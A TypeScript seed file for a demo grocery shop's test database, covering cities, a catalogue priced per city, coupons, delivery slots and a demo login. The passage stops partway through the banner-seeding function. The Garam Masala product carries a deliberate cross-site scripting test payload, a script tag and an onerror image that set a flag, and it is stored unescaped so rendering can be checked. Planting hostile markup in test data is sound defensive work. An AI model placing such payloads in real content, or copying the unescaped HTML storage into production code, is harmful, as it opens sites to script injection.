// The demo shop: three cities, a three-level grocery catalogue priced per city, home services and
// packages, and one customer. Every screen of the client has data for each of its branches here:
// leaves with 25, 10 and no products, lists that come as null or empty, offers and plain prices,
// hostile markup in rich text, a weekday without slots, an expired coupon.
// Deterministic: ids follow the order below and every date is derived from `now`.
import type { Db } from './db';
import { picture } from './ops/types';
import { hashPassword } from './shop/passwords';

/** Facts other tests rely on; seed.test.ts checks that the data below still matches them. */
export const DEMO = {
  cities: [1, 2, 3],
  /** The leaf "Dals & Pulses / Lentils": three pages of products. */
  leafWith25: { category: 2, subCategory: 4, subSubCategory: 6 },
  /** The leaf "Basmati Rice": exactly one page. */
  leafWith10: { category: 2, subCategory: 5, subSubCategory: 8 },
  /** The leaf "Blended Masala": no products at all. */
  emptyLeaf: { category: 2, subCategory: 7, subSubCategory: 14 },
  /** "Household Needs": its sub-category list comes as null. */
  categoryWithNullSubs: 6,
  /** "Exotic Produce": an empty sub-sub-category list; its products hang on the sub-category itself. */
  subWithEmptyChildren: { category: 1, subCategory: 3 },
  /** "Cakes & Pastries": no sub-sub-categories, sent as null. */
  subWithNullChildren: { category: 3, subCategory: 10 },
  /** "Fresh Fruits": products, none of them branded. */
  subWithoutBrands: { category: 1, subCategory: 1 },
  /** "Garam Masala Whole Mix": its description carries a script and an onerror attribute. */
  hostileProduct: 65,
  /** "How do coupons work?": its answer carries every kind of markup that must never run or navigate. */
  hostileFaq: 4,
  faqWithoutAnswer: 5,
  /** The last question's id is 100, a value a careless "none open" marker could collide with. */
  faqWithId100: 100,
  coupons: { valid: 'VELMORA10', expired: 'OLDSAVE' },
  /** Painting / Waterproofing is not offered in Jaipur: a service search with no result. */
  serviceTypeMissingInCity: { city: 3, serviceType: 7 },
  login: { uid: 1, name: 'asha rao', email: 'asha@example.com', mobile: '9876543210', password: 'velmora123' },
} as const;

/**
 * List order fixes the city ids: the name at index 0 becomes city 1. The price factors, PINCODES,
 * SERVICE_AREAS, PACKAGES and both banner lists are read by the same index, so inserting a city in
 * the middle means changing them all in step.
 */
const CITIES = ['Bengaluru', 'Pune', 'Jaipur'];
/** Prices differ a little from city to city. */
const CITY_PRICE_FACTOR = [1, 1.04, 0.97];
/**
 * Applied to service prices only, by city index. Package prices are written out per city in
 * PACKAGES and are not scaled.
 */
const SERVICE_PRICE_FACTOR = [1, 0.95, 0.9];

/**
 * A brand's id is its index here plus one, so reordering the list renumbers the brands. "as const"
 * keeps the names as literals, which the Brand type below depends on.
 */
const BRANDS = [
  'Annapurna Farms',
  'Desi Harvest',
  'Kisan Gold',
  'Sharma & Sons',
  'Royal Grain',
  'Spice Route',
  'Green Meadow',
  'Morning Dew Dairy',
  'Brew House',
  'Crunchy Bites',
  'Himalayan Leaf',
] as const;
/**
 * Union of the exact names above. A misspelt brand in the catalogue fails to compile, which is why
 * the indexOf lookup in seedCatalogue can go without a check for -1.
 */
type Brand = (typeof BRANDS)[number];

/** A pack: its label, its MRP in the first city, and the offer in percent (0: sold at MRP). */
type Pack = [quantity: string, mrp: number, offer: number];

/**
 * A product as written in the catalogue. It carries no id: seedCatalogue assigns one from the
 * product's place in the walk over CATALOGUE.
 */
interface ProductDef {
  name: string;
  /**
   * Left out for unbranded goods; stored as a NULL brand_id.
   */
  brand?: Brand;
  subTitle?: string;
  /**
   * Order matters: the index plus one is stored as the pack's position, and pack ids are handed
   * out in the same order.
   */
  packs: Pack[];
  /**
   * Raw HTML that replaces the generated text of productDescription. It is stored exactly as
   * given, with no escaping.
   */
  description?: string;
}
/**
 * The third level of the catalogue. Its id is written by hand and runs on across the whole
 * catalogue (1 to 29), not per sub-category, because it is inserted as the row's id.
 */
interface LeafDef {
  id: number;
  name: string;
  products: ProductDef[];
}
/**
 * The second level. As with leaves, ids run on across categories, from 1 to 16.
 */
interface SubDef {
  id: number;
  name: string;
  /**
   * Stored in empty_children as the word 'empty'; when left out, the word 'null' is stored
   * instead. Both are text markers, not an SQL NULL. Only "Exotic Produce" sets it, so "Cakes &
   * Pastries", which has no leaves either, gets 'null'.
   */
  emptyChildren?: 'empty';
  /**
   * May be an empty array. Products inside a leaf get their ids before those filed directly under
   * the same sub-category.
   */
  leaves: LeafDef[];
  /** Products filed under the sub-category without a leaf. */
  products?: ProductDef[];
}
/**
 * The top level. A category's display position comes from its place in CATALOGUE, independent of
 * its id, though the two agree in the current data.
 */
interface CategoryDef {
  id: number;
  name: string;
  /**
   * Works like emptyChildren one level up: the word 'null' goes into sub_list when set, the word
   * 'list' otherwise.
   */
  subList?: 'null';
  subs: SubDef[];
}

/**
 * Shorthand that keeps a catalogue entry on one line. It takes no description, so an entry that
 * needs its own spreads the result and adds the field, as "Garam Masala Whole Mix" does.
 */
const p = (name: string, brand: Brand | undefined, packs: Pack[], subTitle?: string): ProductDef => ({ name, brand, packs, subTitle });

/**
 * The length is part of the contract: DEMO.leafWith25 expects 25 entries. One more or one less
 * would also shift the id of each product placed after this leaf, including DEMO.hostileProduct.
 */
const DALS = [
  'Toor Dal', 'Moong Dal', 'Masoor Dal (Red Lentils)', 'Urad Dal Split', 'Chana Dal',
  'Toor Dal Unpolished', 'Moong Dal Chilka', 'Whole Moong', 'Whole Masoor', 'Urad Dal Gota',
  'Black Urad Whole', 'Horse Gram (Kulthi)', 'Moth Beans', 'Lobia / Black-eyed Peas', 'Dried Green Peas',
  'Yellow Peas', 'Mixed Dal Pack', 'Arhar Dal Premium', 'Organic Toor Dal', 'Organic Moong Dal',
  'Organic Masoor Dal', 'Roasted Chana', 'Sprouting Moong', 'Panchratna Dal Mix', 'Masoor Malka',
];
/**
 * Five entries, the same cycle length as the offer tables below, so brand and offers move
 * together: indexes 0, 5, 10 and so on are 'Desi Harvest' with the first offer pair, and each
 * fifth dal is unbranded.
 */
const DAL_BRANDS: (Brand | undefined)[] = ['Desi Harvest', 'Kisan Gold', 'Annapurna Farms', 'Sharma & Sons', undefined];

/** Twenty-five lentils with rising prices, some with offers on one pack, some on two, some on none. */
const dalProducts = DALS.map((name, i): ProductDef => {
  // MRP of the 500 g pack, climbing by 6 from 58 for the first dal to 202 for the twenty-fifth, so
  // no two dals share a small-pack price.
  const small = 58 + 6 * i;
  // The offers repeat every five products, as pairs for 500 g and 1 kg: 0 and 5, 10 and 0, 5 and
  // 8, 0 and 12, 15 and 0. For index 2 that gives 70 at 5% off and 133 (70 times 1.9) at 8% off.
  // The remainder stays within 0 to 4, which is what lets the "!" assertions hold.
  const packs: Pack[] = [
    ['500 g', small, [0, 10, 5, 0, 15][i % 5]!],
    ['1 kg', Math.round(small * 1.9), [5, 0, 8, 12, 0][i % 5]!],
  ];
  // Indexes 2, 6, 10, 14, 18 and 22 get a third pack. At index 2 the 5 kg pack has an MRP of 630,
  // nine times the small one, with 8% off.
  if (i % 4 === 2) packs.push(['5 kg', Math.round(small * 9), 8]);
  // Even indexes get a subtitle, odd ones none. Index 0 reads 'Unpolished', index 2 'Cleaned &
  // sorted' and index 4 'Rich in protein', then the cycle starts again. The brand lookup needs no
  // "!" because undefined is a valid entry there.
  return p(name, DAL_BRANDS[i % DAL_BRANDS.length], packs, i % 2 === 0 ? ['Unpolished', 'Rich in protein', 'Cleaned & sorted'][i % 3] : undefined);
});

/**
 * DEMO.leafWith10 counts on ten entries, and a change in length shifts the later product ids just
 * as it does for DALS.
 */
const BASMATI = [
  'Classic Basmati Rice', 'Premium Aged Basmati', 'Dubar Basmati', 'Tibar Basmati', 'Rozana Basmati',
  'Brown Basmati Rice', 'Golden Sella Basmati', 'Organic Basmati', 'Biryani Special Basmati', 'Mogra Basmati',
];
/**
 * A cycle of four against an offer cycle of three, so brands and offers mix: the pairing repeats
 * only after twelve products, more than the ten there are. Indexes 3 and 7 are unbranded.
 */
const BASMATI_BRANDS: (Brand | undefined)[] = ['Royal Grain', 'Annapurna Farms', 'Kisan Gold', undefined];

/**
 * Three patterns alternate by index: 10% off the 1 kg pack, 6% off the 5 kg pack, or no offer but
 * a subtitle. Indexes 2, 5 and 8 are therefore the basmati products sold at plain MRP in both
 * sizes.
 */
const basmatiProducts = BASMATI.map((name, i): ProductDef => {
  // MRP of the 1 kg pack, from 96 up to 195. The 5 kg pack costs 4.7 times as much, rounded: index
  // 1 gives 107 and 503.
  const kilo = 96 + 11 * i;
  return p(
    name,
    BASMATI_BRANDS[i % BASMATI_BRANDS.length],
    [
      ['1 kg', kilo, i % 3 === 0 ? 10 : 0],
      ['5 kg', Math.round(kilo * 4.7), i % 3 === 1 ? 6 : 0],
    ],
    i % 3 === 2 ? 'Long grain, aged 12 months' : undefined,
  );
});

/**
 * Goes into the products table untouched, since a product's own description bypasses the escaping
 * in productDescription. Ordinary paragraphs and a list surround the script and the onerror image,
 * and both of those set window.__pwned, so a page can be checked for that flag after rendering.
 */
const HOSTILE_DESCRIPTION =
  '<p><strong>Garam Masala Whole Mix</strong> is a blend of green cardamom, cinnamon, clove and black pepper.</p>' +
  '<script>window.__pwned=1</script>' +
  '<p>Dry-roast before grinding. <img src=x onerror="window.__pwned=1"> Keep the jar airtight.</p>' +
  '<ul><li>No added colour</li><li>Whole spices, hand-sorted</li></ul>';

/**
 * Order is identity for products: seedCatalogue numbers them 1 to 105 as it walks this array,
 * category by category and leaf by leaf. Adding a product anywhere but at the end renumbers those
 * after it, and DEMO.hostileProduct (65) has to follow. Category, sub-category and leaf ids are
 * explicit and do not move.
 */
const CATALOGUE: CategoryDef[] = [
  {
    id: 1,
    name: 'Fruits & Vegetables',
    subs: [
      {
        id: 1,
        name: 'Fresh Fruits',
        leaves: [
          { id: 1, name: 'Apples & Pears', products: [
            p('Shimla Apple', undefined, [['1 kg', 180, 0], ['500 g', 95, 0]], 'Crisp and sweet'),
            p('Washington Apple', undefined, [['4 pcs', 220, 10]]),
            p('Green Pear', undefined, [['500 g', 120, 0]]),
          ] },
          { id: 2, name: 'Bananas / Plantains', products: [
            p('Robusta Banana', undefined, [['1 dozen', 60, 0], ['6 pcs', 32, 0]]),
            p('Yelakki Banana', undefined, [['500 g', 55, 5]], 'Small and fragrant'),
            p('Raw Plantain', undefined, [['2 pcs', 30, 0]]),
          ] },
          { id: 3, name: 'Citrus & Melons', products: [
            p('Nagpur Orange', undefined, [['1 kg', 110, 0]]),
            p('Sweet Lime (Mosambi)', undefined, [['1 kg', 90, 12], ['3 kg', 255, 15]]),
            p('Watermelon', undefined, [['1 pc (approx. 2 kg)', 70, 0]]),
          ] },
        ],
      },
      {
        id: 2,
        name: 'Fresh Vegetables',
        leaves: [
          { id: 4, name: 'Leafy Greens', products: [
            p('Spinach (Palak)', 'Green Meadow', [['250 g', 25, 0]]),
            p('Coriander Leaves', undefined, [['100 g', 15, 0]]),
            p('Methi Leaves', 'Green Meadow', [['250 g', 28, 10]], 'Hydroponically grown'),
          ] },
          { id: 5, name: 'Onion, Potato & Tomato', products: [
            p('Onion', undefined, [['1 kg', 42, 0], ['2 kg', 80, 5]]),
            p('Potato', undefined, [['1 kg', 38, 0], ['2 kg', 72, 0]]),
            p('Tomato (Hybrid)', undefined, [['500 g', 24, 0], ['1 kg', 45, 0]]),
          ] },
        ],
      },
      {
        id: 3,
        name: 'Exotic Produce',
        emptyChildren: 'empty',
        leaves: [],
        products: [
          p('Hass Avocado', 'Green Meadow', [['1 pc', 149, 10]], 'Ready to eat'),
          p('Broccoli', 'Green Meadow', [['250 g', 65, 0]]),
          p('Zucchini Green', undefined, [['500 g', 80, 0]]),
        ],
      },
    ],
  },
  {
    id: 2,
    name: 'Foodgrains, Oil & Masala',
    subs: [
      {
        id: 4,
        name: 'Dals & Pulses',
        leaves: [
          { id: 6, name: 'Dals & Pulses / Lentils', products: dalProducts },
          { id: 7, name: 'Rajma & Chana', products: [
            p('Rajma Chitra', 'Desi Harvest', [['500 g', 95, 0], ['1 kg', 180, 5]]),
            p('Kabuli Chana', 'Kisan Gold', [['500 g', 85, 0]], 'Bold size'),
            p('Kala Chana', undefined, [['1 kg', 110, 0]]),
          ] },
        ],
      },
      {
        id: 5,
        name: 'Rice & Rice Products',
        leaves: [
          { id: 8, name: 'Basmati Rice', products: basmatiProducts },
          { id: 9, name: 'Poha, Sooji & Rava', products: [
            p('Thick Poha', 'Annapurna Farms', [['500 g', 45, 0]]),
            p('Bombay Rava / Sooji', 'Annapurna Farms', [['500 g', 38, 0], ['1 kg', 72, 5]]),
            p('Idli Rava', undefined, [['1 kg', 68, 0]]),
          ] },
        ],
      },
      {
        id: 6,
        name: 'Oil / Ghee',
        leaves: [
          { id: 10, name: 'Sunflower & Groundnut Oil', products: [
            p('Refined Sunflower Oil', 'Kisan Gold', [['1 L', 165, 10], ['5 L', 799, 12]], 'Light and healthy'),
            p('Cold Pressed Groundnut Oil', 'Desi Harvest', [['1 L', 289, 0]]),
            p('Rice Bran Oil', 'Kisan Gold', [['1 L', 175, 0], ['5 L', 845, 0]]),
          ] },
          { id: 11, name: 'Ghee / Vanaspati', products: [
            p('Pure Cow Ghee', 'Morning Dew Dairy', [['500 ml', 349, 0], ['1 L', 679, 7]], 'Made from cultured butter'),
            p('Desi Buffalo Ghee', 'Sharma & Sons', [['1 L', 620, 0]]),
          ] },
        ],
      },
      {
        id: 7,
        name: 'Masalas & Spices',
        leaves: [
          { id: 12, name: 'Whole Spices', products: [
            { ...p('Garam Masala Whole Mix', 'Spice Route', [['100 g', 120, 10], ['200 g', 230, 0]]), description: HOSTILE_DESCRIPTION },
            p('Black Pepper Whole', 'Spice Route', [['100 g', 110, 0]]),
            p('Green Cardamom', 'Spice Route', [['50 g', 180, 5]], 'Bold 8 mm pods'),
          ] },
          { id: 13, name: 'Powdered Masala', products: [
            p('Turmeric Powder', 'Spice Route', [['200 g', 64, 0], ['500 g', 150, 10]]),
            p('Kashmiri Chilli Powder', 'Sharma & Sons', [['100 g', 72, 0]], 'Bright colour, mild heat'),
            p('Coriander Powder', undefined, [['200 g', 54, 0]]),
          ] },
          { id: 14, name: 'Blended Masala', products: [] },
        ],
      },
    ],
  },
  {
    id: 3,
    name: 'Bakery, Cakes & Dairy',
    subs: [
      {
        id: 8,
        name: 'Dairy',
        leaves: [
          { id: 15, name: 'Milk', products: [
            p('Toned Milk', 'Morning Dew Dairy', [['500 ml', 27, 0], ['1 L', 52, 0]]),
            p('Full Cream Milk', 'Morning Dew Dairy', [['500 ml', 33, 0]], 'Farm fresh every morning'),
          ] },
          { id: 16, name: 'Paneer & Curd', products: [
            p('Malai Paneer', 'Morning Dew Dairy', [['200 g', 95, 5]]),
            p('Thick Curd', 'Morning Dew Dairy', [['400 g', 45, 0], ['1 kg', 105, 0]]),
            p('Greek Yogurt', 'Green Meadow', [['100 g', 60, 0]], 'High protein'),
          ] },
          { id: 17, name: 'Butter & Cheese', products: [
            p('Salted Butter', 'Morning Dew Dairy', [['100 g', 56, 0], ['500 g', 275, 4]]),
            p('Cheese Slices', 'Morning Dew Dairy', [['200 g (10 slices)', 140, 0]]),
          ] },
        ],
      },
      {
        id: 9,
        name: 'Breads & Buns',
        leaves: [
          { id: 18, name: 'Bread', products: [
            p('Whole Wheat Bread', undefined, [['400 g', 50, 0]], 'No maida'),
            p('Multigrain Bread', undefined, [['400 g', 60, 10]]),
          ] },
          { id: 19, name: 'Buns / Pav', products: [
            p('Ladi Pav', undefined, [['6 pcs', 30, 0]]),
            p('Burger Buns', undefined, [['4 pcs', 40, 0]]),
          ] },
        ],
      },
      { id: 10, name: 'Cakes & Pastries', leaves: [] },
    ],
  },
  {
    id: 4,
    name: 'Beverages',
    subs: [
      {
        id: 11,
        name: 'Tea',
        leaves: [
          { id: 20, name: 'Leaf & Dust Tea', products: [
            p('Assam CTC Tea', 'Himalayan Leaf', [['250 g', 140, 0], ['1 kg', 520, 10]]),
            p('Darjeeling Leaf Tea', 'Himalayan Leaf', [['100 g', 260, 0]], 'First flush'),
            p('Masala Chai Blend', 'Brew House', [['250 g', 165, 5]]),
          ] },
          { id: 21, name: 'Green Tea', products: [
            p('Classic Green Tea Bags', 'Himalayan Leaf', [['25 bags', 150, 0]]),
            p('Tulsi Green Tea', 'Brew House', [['25 bags', 175, 15]]),
          ] },
        ],
      },
      {
        id: 12,
        name: 'Coffee',
        leaves: [
          { id: 22, name: 'Instant Coffee', products: [
            p('Classic Instant Coffee', 'Brew House', [['50 g', 160, 0], ['100 g', 305, 5]]),
            p('Coffee & Chicory Instant', 'Brew House', [['100 g', 210, 0]]),
          ] },
          { id: 23, name: 'Filter Coffee', products: [
            p('South Indian Filter Coffee', 'Brew House', [['500 g', 390, 0]], '80% coffee, 20% chicory'),
            p('Pure Arabica Ground Coffee', 'Brew House', [['250 g', 345, 10]]),
          ] },
        ],
      },
      {
        id: 13,
        name: 'Juices & Drinks',
        leaves: [
          { id: 24, name: 'Fruit Juices', products: [
            p('Mixed Fruit Juice', undefined, [['1 L', 110, 0]]),
            p('Orange Juice, No Added Sugar', undefined, [['1 L', 130, 8]]),
            p('Aam Panna', 'Sharma & Sons', [['750 ml', 95, 0]], 'Summer cooler'),
          ] },
        ],
      },
    ],
  },
  {
    id: 5,
    name: 'Snacks & Branded Foods',
    subs: [
      {
        id: 14,
        name: 'Biscuits & Cookies',
        leaves: [
          { id: 25, name: 'Cookies', products: [
            p('Butter Cookies', 'Crunchy Bites', [['200 g', 90, 0]]),
            p('Choco Chip Cookies', 'Crunchy Bites', [['150 g', 75, 10], ['300 g', 140, 12]], 'Real chocolate chips'),
            p('Oats & Raisin Cookies', 'Crunchy Bites', [['200 g', 110, 0]]),
          ] },
          { id: 26, name: 'Cream Biscuits', products: [
            p('Orange Cream Biscuits', 'Crunchy Bites', [['100 g', 30, 0]]),
            p('Bourbon Biscuits', undefined, [['150 g', 35, 0]]),
          ] },
        ],
      },
      {
        id: 15,
        name: 'Namkeen & Chips',
        leaves: [
          { id: 27, name: 'Namkeen / Bhujia', products: [
            p('Aloo Bhujia', 'Sharma & Sons', [['200 g', 55, 0], ['400 g', 105, 5]]),
            p('Khatta Meetha Mix', 'Sharma & Sons', [['200 g', 58, 0]]),
            p('Roasted Makhana, Peri Peri', 'Crunchy Bites', [['75 g', 120, 20]], 'Roasted, not fried'),
          ] },
          { id: 28, name: 'Chips & Crisps', products: [
            p('Salted Potato Chips', 'Crunchy Bites', [['90 g', 40, 0]]),
            p('Banana Chips (Kerala)', undefined, [['200 g', 85, 0]]),
          ] },
        ],
      },
    ],
  },
  { id: 6, name: 'Household Needs', subList: 'null', subs: [] },
  {
    id: 7,
    name: 'Personal Care',
    subs: [
      {
        id: 16,
        name: 'Bath & Body',
        leaves: [
          { id: 29, name: 'Soaps & Body Wash', products: [
            p('Sandalwood Bath Soap', undefined, [['3 x 100 g', 120, 10]]),
            p('Neem & Tulsi Body Wash', undefined, [['250 ml', 199, 0]]),
          ] },
        ],
      },
    ],
  },
];

/**
 * Sentence endings that follow the product name. They are inserted as HTML without escaping, so an
 * entry with an ampersand or angle bracket must already be valid markup.
 */
const BLURBS = [
  'is picked and packed the day it reaches your kitchen.',
  'comes from growers we buy from season after season.',
  'is cleaned, sorted and sealed for freshness.',
  'is a pantry staple our customers reorder every month.',
  'is checked for quality at our city store before dispatch.',
];
/**
 * Four tips against five blurbs: as the lengths share no factor, a blurb and tip pairing comes
 * back only after twenty products. Inserted unescaped, like the blurbs.
 */
const TIPS = [
  'Store in a cool, dry place',
  'Refrigerate after opening',
  'Best used within a month of opening',
  'Keep away from direct sunlight',
];

/**
 * Replaces in a single pass, so the ampersand of an entity it has just written is not escaped
 * again. Single quotes are left as they are; the callers here place the result in element text.
 * The "!" holds because the pattern matches exactly the four keys of the map.
 */
const escapeHtml = (text: string) => text.replace(/[&<>"]/g, (c) => ({ '&': '&amp;', '<': '&lt;', '>': '&gt;', '"': '&quot;' })[c]!);

/**
 * Builds the text for products without a description of their own. The index is the zero-based
 * place in the catalogue walk, so the wording depends on position and comes out the same on each
 * run.
 */
function productDescription(product: ProductDef, index: number): string {
  // For index 0, "Shimla Apple", this yields the first blurb, the pack sizes "1 kg, 500 g" and the
  // first tip. Only the name and the pack labels are escaped, since they are plain text such as
  // "Coffee & Chicory Instant".
  return (
    `<p><strong>${escapeHtml(product.name)}</strong> ${BLURBS[index % BLURBS.length]}</p>` +
    `<ul><li>Pack sizes: ${product.packs.map(([q]) => escapeHtml(q)).join(', ')}</li><li>${TIPS[index % TIPS.length]}</li></ul>` +
    `<p>Not happy with it? Read <a href="https://velmora.example/help/returns">our no-questions return promise</a>.</p>`
  );
}

/**
 * Rounds to two decimals. With a whole MRP and a whole percentage the exact result never has more
 * than two, so this just clears floating-point noise: 679 at 7% off is 631.47.
 */
const round2 = (amount: number) => Math.round(amount * 100) / 100;

/**
 * Milliseconds, matching Date.getTime. Adding multiples of it moves by elapsed time, not by
 * calendar days, so a clock change can shift the local hour.
 */
const DAY = 86_400_000;
const HOUR = 3_600_000;

/** yyyy-mm-dd of the shop's local date. */
function isoDay(moment: Date): string {
  // Zero padding keeps dates in calendar order when they are compared as strings.
  const two = (n: number) => String(n).padStart(2, '0');
  // The local getters are used because toISOString would give the UTC date, which can be a day off
  // near midnight. getMonth counts from 0, hence the plus one.
  return `${moment.getFullYear()}-${two(moment.getMonth() + 1)}-${two(moment.getDate())}`;
}

/**
 * Euclid's algorithm. A smaller first argument just costs one extra step that swaps the two:
 * gcd(8, 105) goes to gcd(105, 8), gcd(8, 1) and gcd(1, 0), which is 1.
 */
function gcd(a: number, b: number): number {
  return b === 0 ? a : gcd(b, a % b);
}

/**
 * Fills the tables parents first, so the ids that later rows refer to already exist. It deletes
 * nothing beforehand. The constants declared further down the module are read only when this runs,
 * so it must not be called while the module is still loading.
 */
export function seed(db: Db, now: Date): void {
  // Only prepares the statement; nothing is written until run is called on the result.
  const insert = (sql: string) => db.prepare(sql);

  const city = insert('INSERT INTO cities (id, city) VALUES (?, ?)');
  // The index plus one becomes the id, the same numbering that the price, banner, pin code and
  // service loops use for their city column.
  CITIES.forEach((name, i) => city.run(i + 1, name));

  // Must come before the banners, which find their target products by name in the table filled
  // here.
  seedCatalogue(db, now);
  seedBanners(db);

  const faq = insert('INSERT INTO faqs (id, title, description, position) VALUES (?, ?, ?, ?)');
  // Questions take their place in the list as id unless the entry brings its own. The eighth and
  // last does: id 100, position 8. The positions stay gapless either way, so sorting belongs on
  // position and not on id.
  FAQS.forEach(([title, description, id], i) => faq.run(id ?? i + 1, title, description, i + 1));

  const page = insert('INSERT INTO pages (key, value) VALUES (?, ?)');
  // Each entry is a [key, value] pair, spread into the two placeholders.
  for (const entry of Object.entries(PAGES)) page.run(...entry);
  const setting = insert('INSERT INTO settings (key, value) VALUES (?, ?)');
  for (const entry of Object.entries(SETTINGS)) setting.run(...entry);

  const coupon = insert('INSERT INTO coupons (code, percent, valid_until) VALUES (?, ?, ?)');
  // Ends 3650 days after the given moment, about ten years, so the coupon stays valid for any test
  // that runs near that moment.
  coupon.run(DEMO.coupons.valid, 10, isoDay(new Date(now.getTime() + 3650 * DAY)));
  // Ended 30 days before the given moment, far enough back that a time zone difference cannot make
  // it valid again.
  coupon.run(DEMO.coupons.expired, 15, isoDay(new Date(now.getTime() - 30 * DAY)));

  // Monday to Saturday only: a Sunday offers no slot at all.
  const slot = insert("INSERT INTO slots (id, slot, start_minute, weekdays) VALUES (?, ?, ?, '123456')");
  // The weekday string is part of the SQL and the same for the four slots; only id, label and
  // start minute are bound per row.
  SLOTS.forEach(([text, start], i) => slot.run(i + 1, text, start));

  seedPincodes(db);
  seedServices(db);

  // Taken from DEMO so that a test logging in with those values matches the stored row. The uid is
  // also the owner of the two addresses below.
  const { uid, name, email, mobile, password } = DEMO.login;
  // A fixed salt keeps a reseeded database byte for byte the same; real accounts get a random one.
  insert('INSERT INTO users (uid, name, email, mobile, password_hash, created_at) VALUES (?, ?, ?, ?, ?, ?)').run(
    uid,
    name,
    email,
    mobile,
    hashPassword(password, Buffer.from('76656c6d6f72612d64656d6f2d757365', 'hex')),
    new Date(now.getTime() - 120 * DAY).toISOString(),
  );
  // The placeholders are filled by position, so the argument order in both calls must follow this
  // column list.
  const address = insert(
    `INSERT INTO addresses (id, user_id, name, flat_no, apt, street_address, city_link, pincode, location, sub_location, landmark, mobile)
     VALUES (?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?)`,
  );
  // City, pin code, area and sub-area repeat a combination that PINCODES holds for city 1. Change
  // them together, or the address no longer matches the seeded pin code data.
  address.run(1, uid, 'Asha Rao', 'A-402', 'Lakeview Residency', '14th Cross, 5th Block', 1, '560034', 'Koramangala', '5th Block', 'Near the water tank', mobile);
  // Also matches an entry of PINCODES, but has a mobile number different from the account's, so
  // the two can be told apart.
  address.run(2, uid, 'Asha Rao (Office)', '3rd Floor', 'Velmora Towers', '100 Feet Road', 1, '560038', 'Indiranagar', 'HAL 2nd Stage', 'Above the bank', '9876501234');
}

/**
 * Works in two passes. The first writes categories, sub-categories and leaves while collecting the
 * products in order; the second writes the products, because the spread of added_at needs their
 * total number first.
 */
function seedCatalogue(db: Db, now: Date): void {
  const category = db.prepare('INSERT INTO categories (id, category, position, sub_list) VALUES (?, ?, ?, ?)');
  const sub = db.prepare('INSERT INTO sub_categories (id, category_id, name, position, empty_children) VALUES (?, ?, ?, ?, ?)');
  const leaf = db.prepare('INSERT INTO sub_sub_categories (id, sub_category_id, name, position) VALUES (?, ?, ?, ?)');
  const brand = db.prepare('INSERT INTO brands (id, name) VALUES (?, ?)');
  const product = db.prepare(
    `INSERT INTO products (id, name, sub_title, description, category_id, sub_category_id, sub_sub_category_id, brand_id, added_at)
     VALUES (?, ?, ?, ?, ?, ?, ?, ?, ?)`,
  );
  const image = db.prepare('INSERT INTO product_images (product_id, position, image) VALUES (?, ?, ?)');
  const pack = db.prepare('INSERT INTO packs (id, product_id, quantity, position) VALUES (?, ?, ?, ?)');
  const price = db.prepare('INSERT INTO pack_prices (pack_id, city_id, price, mrp, offer_percentage) VALUES (?, ?, ?, ?, ?)');

  // Uses the same index plus one as the indexOf lookup further down; the two must stay in
  // agreement.
  BRANDS.forEach((name, i) => brand.run(i + 1, name));

  // Flat list of products with their place in the tree. The index in this list decides the product
  // id, the generated text, the number of pictures and the age.
  const placed: { item: ProductDef; categoryId: number; subId: number; leafId: number | null }[] = [];
  CATALOGUE.forEach((c, ci) => {
    // A missing subList is stored as the word 'list'. "Household Needs" stores 'null' and has no
    // sub-categories, so the inner loop does nothing for it.
    category.run(c.id, c.name, ci + 1, c.subList ?? 'list');
    c.subs.forEach((s, si) => {
      sub.run(s.id, c.id, s.name, si + 1, s.emptyChildren ?? 'null');
      s.leaves.forEach((l, li) => {
        leaf.run(l.id, s.id, l.name, li + 1);
        // Records the products without inserting them yet. An empty leaf such as "Blended Masala"
        // adds nothing here, but its own row has been written above.
        for (const item of l.products) placed.push({ item, categoryId: c.id, subId: s.id, leafId: l.id });
      });
      // Products without a leaf follow those of the leaves and get a NULL leaf id. For "Exotic
      // Produce" they become ids 16 to 18.
      for (const item of s.products ?? []) placed.push({ item, categoryId: c.id, subId: s.id, leafId: null });
    });
  });

  // "Recent" must not coincide with id order: added_at walks the products with a stride prime to their number.
  const count = placed.length;
  // With 105 products 7 is rejected, since 105 is a multiple of 7, and the loop settles on 8. It
  // ends for any catalogue that holds at least one product.
  let stride = 7;
  while (gcd(stride, count) !== 1) stride += 1;

  // Runs on across products, so a pack id is unique in the whole shop: "Shimla Apple" has packs 1
  // and 2, "Washington Apple" has pack 3.
  let packId = 0;
  placed.forEach(({ item, categoryId, subId, leafId }, i) => {
    const id = i + 1;
    // Age in whole hours, from 1 to the number of products. As the stride shares no factor with
    // the count, each age occurs exactly once and no two products tie. With stride 8 and 105
    // products, product 1 is 1 hour old, product 2 is 9, product 14 is 105 and product 15 is back
    // at 8.
    const age = ((i * stride) % count) + 1;
    // The missing optional fields become NULL, except the description, which falls back to the
    // generated text. added_at is stored as a number of milliseconds, unlike the ISO text in
    // users.created_at.
    product.run(
      id,
      item.name,
      item.subTitle ?? null,
      item.description ?? productDescription(item, i),
      categoryId,
      subId,
      leafId,
      item.brand ? BRANDS.indexOf(item.brand) + 1 : null,
      now.getTime() - age * HOUR,
    );
    // Gives 3, 2 and 1 pictures in turn, so a product has at least one.
    const pictures = i % 3 === 0 ? 3 : i % 3 === 1 ? 2 : 1;
    // The position starts at 1, and product id and position together form the second argument:
    // product 2 gets "2-1" and "2-2".
    for (let n = 1; n <= pictures; n += 1) image.run(id, n, picture('product', `${id}-${n}`, item.name));
    item.packs.forEach(([quantity, mrp, offer], position) => {
      packId += 1;
      pack.run(packId, id, quantity, position + 1);
      // One price row per pack and city, so each pack can be bought in all three cities.
      CITY_PRICE_FACTOR.forEach((factor, c) => {
        // The MRP is rounded to a whole amount before the discount is taken, so the stored price
        // agrees with the stored MRP and percentage. "Hass Avocado" at 149 with 10% off costs
        // 134.1 in the first city; in the second the MRP becomes 155 and the price 139.5.
        const cityMrp = Math.round(mrp * factor);
        price.run(packId, c + 1, round2((cityMrp * (100 - offer)) / 100), cityMrp, offer);
      });
    });
  });
}

/**
 * Writes two sets into one table, told apart by the side column. Ids run through both, 1 to 12 for
 * grocery and 13 to 18 for service, while positions start at 1 again for each city within each
 * set.
 */
function seedBanners(db: Db): void {
  const banner = db.prepare(
    'INSERT INTO banners (id, city_id, side, image, target_type, category, scategory, product, position) VALUES (?, ?, ?, ?, ?, ?, ?, ?, ?)',
  );
  let id = 0;
  // Looks the id up by exact name, so banners survive a renumbering of the catalogue but not a
  // renamed product. The cast assumes a row is found, so the names below must be spelled as in the
  // catalogue. "Toor Dal" gives 19.
  const productId = (name: string) => (db.prepare('SELECT id FROM products WHERE name = ?').get(name) as { id: number }).id;
  // Per city: a category, a sub-category, a product, and a kind the client does not know.
